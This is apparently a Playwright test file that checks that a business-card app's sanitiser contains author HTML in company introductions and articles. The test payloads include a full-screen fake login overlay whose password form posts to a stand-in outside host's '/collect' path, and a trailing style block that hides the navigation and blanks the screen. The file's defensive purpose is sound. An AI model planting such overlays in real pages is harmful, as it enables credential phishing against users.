// Author HTML in a real browser: a company introduction and an article saved with a
// full-screen fake sign-in, a trailing <style>, a form without action, an over-wide block
// and a link. Visitors see the text inside its box, the app's bars stay on top and usable,
// no field exists to type a password into, and a link opens a new tab that cannot reach back.
import type { APIRequestContext, BrowserContext, Locator, Page } from '@playwright/test'
import { expect, pageErrors, screen, snap, test } from './support'

const OTHER_HOST = 'https://other-host.example'
const LINK = `${OTHER_HOST}/phish`

const OVERLAY =
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<h3>登录已失效，请重新登录</h3>' +
  `<form action="${OTHER_HOST}/collect" method="post">` +
  '<input name="account" placeholder="账号"><input type="password" name="pwd" placeholder="密码">' +
  '<button type="submit">登录</button></form></div>'
const FORM_WITHOUT_ACTION = '<form><p>请再次输入密码</p><input type="password" name="pwd2"><button>确定</button></form>'
// allowed widths and margins, far wider than the screen: only the box's clip holds them
const WIDE = '<p style="width:3000px;margin-left:300px;background-color:#000;color:#fff">超宽的段落</p>'
const TRAILING_STYLE =
  '<style>nav{display:none!important} button{display:none!important}' + ' body::after{content:"登录已失效";position:fixed;inset:0;z-index:2147483647;background:#fff}</style>'

/** One author body holding every payload; the <style> comes last, after other content. */
const payload = (intro: string) => `<p>${intro}</p>${OVERLAY}${FORM_WITHOUT_ACTION}${WIDE}<p><a href="${LINK}">查看详情</a></p>${TRAILING_STYLE}`

async function signInApi(request: APIRequestContext, account: string) {
  const res = await request.post('/api/index/login/acc_login', { data: { account, password: 'demo1234' } })
  const body = await res.json()
  expect(body.msg).toBe('登录成功')
  return body.data as { userid: number; username: string; token: string }
}

/** The other host answers with a page of its own, so the new tab has somewhere to land. */
async function serveOtherHost(context: BrowserContext) {
  await context.route(`${OTHER_HOST}/**`, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><title>外站</title><p>外站页面</p>' }))
}

/**
 * Points over the whole screen whose topmost element belongs to `box` but lies outside the
 * box's own rectangle: what author HTML draws outside its box. Hit testing follows clipping.
 */
function drawnOutside(box: Locator) {
  return box.evaluate((el) => {
    const r = el.getBoundingClientRect()
    const outside: string[] = []
    for (let y = 2; y < innerHeight; y += 12) {
      for (let x = 2; x < innerWidth; x += 12) {
        const hit = document.elementFromPoint(x, y)
        const inBox = x >= r.left - 0.5 && x <= r.right + 0.5 && y >= r.top - 0.5 && y <= r.bottom + 0.5
        if (hit && el.contains(hit) && !inBox) outside.push(`${x},${y} <${hit.tagName.toLowerCase()}>`)
      }
    }
    return outside
  })
}

/** Whether the centre of `target` is its own to tap (nothing drawn over it). */
function onTop(target: Locator) {
  return target.evaluate((el) => {
    const r = el.getBoundingClientRect()
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return !!hit && el.contains(hit)
  })
}

/** What the trailing <style> tried: hide the bars and blank the screen through the body. */
function styleTook(page: Page) {
  return page.evaluate(() => ({
    bodyAfter: getComputedStyle(document.body, '::after').content,
    styleWithPayload: [...document.querySelectorAll('style')].some((s) => s.textContent!.includes('登录已失效')),
  }))
}

async function expectContained(page: Page, box: Locator, bars: Locator[]) {
  await expect(box.getByText('登录已失效，请重新登录')).toBeVisible()
  // no field to type into, anywhere: the form and its fields are gone, not hidden
  await expect(page.locator('form')).toHaveCount(0)
  await expect(page.locator('input[type="password"], input[name="pwd"], input[name="account"]')).toHaveCount(0)
  await expect(box.locator('input, button, select, textarea, style')).toHaveCount(0)
  expect(await styleTook(page)).toEqual({ bodyAfter: 'none', styleWithPayload: false })
  // the over-wide paragraph really is wider than the screen: only the box keeps it in
  const wide = box.getByText('超宽的段落')
  await wide.scrollIntoViewIfNeeded()
  expect((await wide.boundingBox())!.width).toBeGreaterThan(1000)
  expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(390)
  expect(await drawnOutside(box)).toEqual([])
  for (const bar of bars) {
    await expect(bar).toBeVisible()
    expect(await onTop(bar)).toBe(true)
  }
  // and with the top of the box in view, where the overlay stood
  await box.evaluate((el) => el.scrollIntoView({ block: 'start' }))
  expect(await drawnOutside(box)).toEqual([])
  for (const bar of bars) expect(await onTop(bar)).toBe(true)

  // an overlay that slipped past the sanitiser still covers no more than the box
  await box.evaluate((el) => {
    const slipped = el.appendChild(document.createElement('div'))
    slipped.className = 'slipped'
    slipped.style.cssText = 'position:fixed;inset:0;z-index:2147483647;background:red'
  })
  expect(await drawnOutside(box)).toEqual([])
  for (const bar of bars) expect(await onTop(bar)).toBe(true)
  await box.locator('.slipped').evaluate((el) => el.remove())
}

/** Taps the author's link: a new tab opens on the address without opener or referrer; the app stays. */
async function expectLinkOutside(page: Page, box: Locator) {
  const before = page.url()
  const link = box.getByRole('link', { name: '查看详情' })
  await link.scrollIntoViewIfNeeded()
  const opened = page.context().waitForEvent('page')
  await link.tap()
  const tab = await opened
  await tab.waitForLoadState()
  expect(tab.url()).toBe(LINK)
  expect(await tab.evaluate(() => ({ opener: window.opener === null, referrer: document.referrer }))).toEqual({ opener: true, referrer: '' })
  await tab.close()
  expect(page.url()).toBe(before)
  expect(page.context().pages()).toHaveLength(1)
  await expect(box).toBeVisible()
}

test('a company introduction saved with a fake sign-in stays in its box on the company page', async ({ page, request, demo }, testInfo) => {
  const errors = pageErrors(page)
  await serveOtherHost(page.context())
  const html = payload('岚笺科技的新简介')

  await test.step('the company account saves the introduction through the company editor’s endpoint', async () => {
    const me = await signInApi(request, 'hevora')
    const res = await request.post('/api/Index/Member/editmember', {
      headers: { token: me.token },
      data: { userid: me.userid, username: 'hevora', send_username: 'hevora', content: html },
    })
    expect((await res.json()).msg).toBe('保存成功')
    expect(demo.db.companies.find((c) => c.username === 'hevora')!.content).toBe(html)
  })

  const view = screen(page, 'pages/company/companydetail').locator('.company-page')
  const box = view.locator('.company-page__rich')
  await test.step('a visitor sees the text in the introduction, the bars and the page usable', async () => {
    await page.goto('/#/pages/company/companydetail?id=hevora')
    await expect(view.getByRole('heading', { name: '岚笺科技有限公司' })).toBeVisible()
    await expect(box).toContainText('岚笺科技的新简介')
    await box.scrollIntoViewIfNeeded()
    await snap(page, testInfo, 'company')
    await expectContained(page, box, [page.getByRole('navigation', { name: '微站导航' }), page.getByRole('button', { name: /立即登录/ })])
  })

  await test.step('the link of the introduction opens outside the app', async () => {
    await expectLinkOutside(page, box)
    await expect(view.getByRole('heading', { name: '岚笺科技有限公司' })).toBeVisible()
  })
  expect(errors).toEqual([])
})

test('an article saved with a fake sign-in in its body, promotion and statement stays in its boxes', async ({ page, request, demo }, testInfo) => {
  const errors = pageErrors(page)
  await serveOtherHost(page.context())
  const body = payload('正文开头')

  await test.step('the owner saves the body through the article editor’s endpoint', async () => {
    const me = await signInApi(request, 'hevora')
    const res = await request.post('/api/Index/news/addmedia', {
      headers: { token: me.token },
      data: { userid: me.userid, username: 'hevora', send_username: 'hevora', itemid: 1, title: '一分钟看懂岚笺智能名片', content: body, videourl: '' },
    })
    expect((await res.json()).msg).toBe('修改成功')
    expect(demo.db.articles.find((a) => a.itemid === 1)!.content).toBe(body)
  })
  // no endpoint writes the promotion or the statement: the server's rows take them
  Object.assign(
    demo.db.articles.find((a) => a.itemid === 1)!,
    { author: '转载作者', spread_content: payload('推广内容') },
  )
  const settings = JSON.parse(demo.db.pageSettings.get('pages/news/show')!)
  demo.db.pageSettings.set('pages/news/show', JSON.stringify({ ...settings, shengming: payload('转载声明') }))

  const view = screen(page, 'pages/news/show')
  const foot = view.getByRole('navigation', { name: '操作' })
  const loginBar = view.getByRole('button', { name: /登录岚笺，免费创建您的智慧名片/ })
  await test.step('a visitor opens the article and closes the sign-in dialog', async () => {
    await page.goto('/#/pages/news/show?id=1')
    const dialog = view.getByRole('dialog')
    await expect(dialog).toBeVisible()
    await dialog.getByRole('button', { name: '关闭' }).tap()
    await expect(dialog).toHaveCount(0)
    await expect(view.getByRole('heading', { name: '一分钟看懂岚笺智能名片' })).toBeVisible()
  })

  for (const [name, selector, intro] of [
    ['body', '.news-show__content', '正文开头'],
    ['statement', '.news-show__statement', '转载声明'],
    ['promotion', '.news-show__spread', '推广内容'],
  ] as const) {
    await test.step(`the ${name} shows its text in its box, under the bars`, async () => {
      const box = view.locator(selector)
      await expect(box).toContainText(intro)
      await box.scrollIntoViewIfNeeded()
      await snap(page, testInfo, name)
      await expectContained(page, box, [foot, loginBar])
    })
  }

  await test.step('a link of the body and one of the promotion open outside the app, and only the link', async () => {
    await expectLinkOutside(page, view.locator('.news-show__content'))
    // the promotion box is itself a link (to the spring offer): a tap on the author's link is the link's alone
    await expectLinkOutside(page, view.locator('.news-show__spread'))
    await expect(view.getByRole('heading', { name: '一分钟看懂岚笺智能名片' })).toBeVisible()
  })
  expect(errors).toEqual([])
})
